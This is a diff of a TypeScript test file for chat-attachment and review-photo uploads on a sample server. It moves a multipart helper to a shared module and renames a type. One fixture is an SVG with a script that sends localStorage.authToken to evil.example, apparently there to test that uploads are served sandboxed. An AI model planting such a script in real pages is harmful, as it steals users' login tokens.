@@ -6,6 +6,7 @@ import http from 'node:http';
 import { buildServer, type SampleServer } from '../app';
 import type { User } from '../db';
 import { FileStore } from '../storedFiles';
+import { BOUNDARY, multipart, type FilePart } from './serverKit';
 
 let server: SampleServer;
 let url: string;
@@ -15,23 +16,6 @@ beforeEach(async () => {
 });
 afterEach(() => server.close());
 
-const BOUNDARY = 'velmora-files';
-type Part = [field: string, filename: string, declared: string, bytes: Buffer];
-function multipart(fields: Record<string, string>, files: Part[] = []): Buffer {
-  const chunks: Buffer[] = [];
-  for (const [name, value] of Object.entries(fields)) {
-    chunks.push(Buffer.from(`--${BOUNDARY}\r\nContent-Disposition: form-data; name="${name}"\r\n\r\n${value}\r\n`));
-  }
-  for (const [name, filename, type, bytes] of files) {
-    chunks.push(
-      Buffer.from(`--${BOUNDARY}\r\nContent-Disposition: form-data; name="${name}"; filename="${filename}"\r\nContent-Type: ${type}\r\n\r\n`),
-      bytes,
-      Buffer.from('\r\n'),
-    );
-  }
-  chunks.push(Buffer.from(`--${BOUNDARY}--\r\n`));
-  return Buffer.concat(chunks);
-}
 
 type Answer = { status: number; headers: http.IncomingHttpHeaders; body: Buffer; json(): any };
 function call(method: string, path: string, token: string | null, body?: Buffer | string): Promise<Answer> {
@@ -58,7 +42,7 @@ const box = (brand: string) => Buffer.concat([Buffer.from([0, 0, 0, 0x18]), Buff
 const SVG = Buffer.from('<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//evil.example/?"+localStorage.authToken)</script></svg>');
 const buyer = () => server.db.users.find((u) => u.phone === '992900123456') as User;
 const shop = () => server.db.shops[0].ownerUserId;
-const send = (files: Part[], token = server.ctx.issueToken(buyer())) =>
+const send = (files: FilePart[], token = server.ctx.issueToken(buyer())) =>
   call('POST', '/admin/chat/sendChat', token, multipart({ from: buyer()._id, to: shop(), message: '', attachmentType: 'image' }, files));
 /** The path of a file address in an answer. */
 const pathOf = (address: string) => new URL(address).pathname;
@@ -147,7 +131,7 @@ describe('review photos', () => {
     );
     return orders.sort((a, b) => b.lines.length - a.lines.length)[0];
   };
-  const review = (orderId: string, productIds: string[], photos: Part[]) =>
+  const review = (orderId: string, productIds: string[], photos: FilePart[]) =>
     call(
       'POST',
       '/app/reviews/postReview',
@@ -161,7 +145,7 @@ describe('review photos', () => {
         photos,
       ),
     );
-  const photo = (productId: string, bytes = PNG): Part => ['image', `IMG_1.png/${productId}`, '*/*', bytes];
+  const photo = (productId: string, bytes = PNG): FilePart => ['image', `IMG_1.png/${productId}`, '*/*', bytes];
 
   it('are kept with the review and shown with the product\'s reviews, served sandboxed', async () => {
     const order = reviewable();
